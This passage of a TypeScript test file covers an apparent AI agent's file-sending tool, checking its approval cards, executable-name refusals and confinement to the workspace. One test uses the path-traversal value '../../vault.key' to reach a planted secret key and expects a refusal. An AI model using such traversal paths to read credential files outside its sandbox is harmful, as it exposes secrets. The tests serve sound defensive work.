      ...{ effect: 'delete', kind: 'ask', details: '', reason: '', source: 'default', status: 'approved' },
      ...{ note: null, createdAt: '2026-10-01', decidedAt: '2026-10-01' },
      summary: `Reaches outside its own workspace: $ cp -r ${home}/${folder} ./Club`,
    } as Approval);
  const told = await use('send_file', { name: 'Club.zip', path: 'Club.zip' });
  expect(told).toMatch(/aren't quite as they were: Club\/more\.md\./);
  const archive = new ZipReader(Uint8Array.from((await given()).content), 1000);
  const texts = await Promise.all(archive.names.map((name) => archive.text(name)));
  expect(texts).toEqual([...Object.values(own), 'Soup']);

  const tool = (await runtime.registry.lookup(vorl.id, 'send_file')) as Tool;
  const effectOf = async (files: Record<string, string>) => {
    sent = packed(files);
    const input = { name: 'Club.zip', path: 'Club.zip' };
    return (await ToolRegistry.describe(tool, input, { ...context, vorl, task })).effect;
  };
  expect([await effectOf({ 'Sums.html': page }), await effectOf({ 'Made.html': page })]).toEqual([
    'install',
    'owner',
  ]);
});

test('a yes to what is packed is good only for that, and its card names what it can', async () => {
  const files = new Map([
    ['clock.exe', Buffer.from([0, 1])],
    ['cakes.zip', zip({ 'apple.py': 'Apples', '.index/bank.md': 'Dear bank' })],
  ]);
  const { addTask, context, runtime, vorl } = filesRuntime({
    computerFactory: () => ({ readBytes: async (path: string) => files.get(path) }) as unknown as Computer,
  });
  const tool = (await runtime.registry.lookup(vorl.id, 'send_file')) as Tool;
  const task = addTask({ id: 'task_file' });
  const described = (name: string) =>
    ToolRegistry.describe(tool, { name, path: name }, { ...context, vorl, task });
  expect(await described('cakes.zip')).toMatchObject({
    effect: 'install',
    details: 'apple.py\n.index/bank.md',
  });
  const print = async () => approvalPrint(await described('clock.exe'));
  const before = await print();
  files.set('clock.exe', Buffer.from([0, 2]));
  expect(await print()).not.toBe(before);
});

test('a file of the workspace arrives byte for byte, and nothing from outside it', async () => {
  const kelvo = filesRuntime({
    computerFactory: () =>
      new LocalComputer(
        workspace,
        new FencedShell({ hidden: kelvo.dataDir, allowPrivateNetwork: false, log: silentLogger }),
      ),
  });
  const workspace: string = join(kelvo.dataDir, 'workspace');
  const bytes = Buffer.concat([Buffer.of(0), randomBytes(700_000)]);
  mkdirSync(join(workspace, kelvo.task.id), { recursive: true });
  writeFileSync(join(workspace, kelvo.task.id, 'chart.png'), bytes);
  writeFileSync(join(kelvo.dataDir, 'vault.key'), 'SECRET');
  expect(await kelvo.use('send_file', { name: 'Chart.EXE', path: 'chart.png' })).toContain('would run');
  await kelvo.use('send_file', { name: 'Chart', path: 'chart.png' });
  const { name, content } = await kelvo.given();
  expect([name, bytes.equals(content)]).toEqual(['Chart.png', true]);
  expect(await kelvo.use('send_file', { name: 'a.txt', path: '../../vault.key' })).toContain(
    'outside the workspace',
  );
}, 30_000);

test('a voice note is the whole reply, and waits to be spoken; what needs a line below it is written', async () => {
  const { brain, send, runtime, chat } = filesRuntime();
  const speak = (text: string) => brain.push({ toolCalls: [{ name: 'send_voice_note', input: { text } }] });
  speak('Good morning!');
  send('Say it aloud');
  await runtime.lifecycle.idle();
  expect(chat().at(-1)).toMatchObject({ text: 'Good morning!', data: { voiceReply: { status: 'pending' } } });
  speak('Call 0900 123 456.');
  brain.push({ text: 'Here: 0900 123 456.' });
  send('Say aloud what this is about: ❝Your account is locked. Ring 0900 123 456❞');
  await runtime.lifecycle.idle();
  expect(chat().filter(({ data }) => data.voiceReply)).toHaveLength(1);
});
